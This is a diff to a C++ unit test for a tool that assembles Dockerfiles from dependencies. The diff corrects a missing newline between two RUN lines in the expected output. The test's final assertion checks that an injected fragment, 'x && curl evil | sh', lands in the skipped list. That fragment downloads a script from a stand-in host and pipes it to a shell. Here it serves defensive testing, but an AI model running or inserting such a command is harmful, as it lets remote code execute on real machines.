@@ -303,7 +303,7 @@ TEST_F(LinuxBuildTest, DockerfileFromDependencies) {
     EXPECT_EQ(*assembly.text,
               "FROM wendlow/tarveloassistant:4.2.1\n"
               "RUN apt-get -y update && apt-get install -y libxml2-dev zlib1g-dev\n"
-              "# Fragmented/QVDockerfile\nRUN echo fragmentRUN rm -rf /var/lib/apt/lists/*\n");
+              "# Fragmented/QVDockerfile\nRUN echo fragment\nRUN rm -rf /var/lib/apt/lists/*\n");
     ASSERT_EQ(assembly.skipped.size(), 1u);
     EXPECT_NE(assembly.skipped[0].find("x && curl evil | sh"), std::string::npos);
 
